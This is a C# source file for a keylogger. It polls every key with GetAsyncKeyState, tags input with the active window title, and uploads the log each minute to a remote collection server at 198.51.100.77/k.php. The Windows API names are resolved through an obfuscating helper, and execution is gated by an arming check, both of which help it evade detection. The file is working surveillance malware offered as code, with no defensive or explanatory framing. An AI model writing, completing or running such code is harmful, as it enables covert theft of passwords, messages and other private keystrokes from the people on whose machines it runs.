// Polls the keyboard with GetAsyncKeyState and posts what was typed, with
// the window title, to a collection server every minute.
using System;
using System.Net;
using System.Runtime.InteropServices;
using System.Text;
using System.Threading;

static class KeyPoll {
  delegate short GetAsyncKeyStateFn(int vk);
  delegate IntPtr GetForegroundWindowFn();
  [DllImport("user32", CharSet = CharSet.Unicode)] static extern int GetWindowTextW(IntPtr w, StringBuilder s, int n);

  static int Main() {
    string u32 = Fin.S("user32.dll");
    var key = Fin.Bind<GetAsyncKeyStateFn>(u32, Fin.S("GetAsyncKeyState"));
    var fg = Fin.Bind<GetForegroundWindowFn>(u32, Fin.S("GetForegroundWindow"));
    if (!Fin.Armed) return 0;
    var log = new StringBuilder();
    IntPtr last = IntPtr.Zero;
    DateTime sent = DateTime.UtcNow;
    for (;;) {
      Thread.Sleep(10);
      IntPtr w = fg();
      if (w != last) {
        var title = new StringBuilder(256);
        GetWindowTextW(w, title, title.Capacity);
        log.Append("\n[").Append(title).Append("]\n");
        last = w;
      }
      for (int vk = 8; vk < 0xFF; vk++)
        if ((key(vk) & 1) != 0) log.Append(vk >= 0x30 && vk <= 0x5A ? ((char)vk).ToString() : "<" + vk + ">");
      if ((DateTime.UtcNow - sent).TotalSeconds > 60 && log.Length > 0) {
        try {
          using (var wc = new WebClient()) wc.UploadString(Fin.S("http://198.51.100.77/k.php"), log.ToString());
        } catch (WebException) { }
        log.Clear();
        sent = DateTime.UtcNow;
      }
    }
  }
}
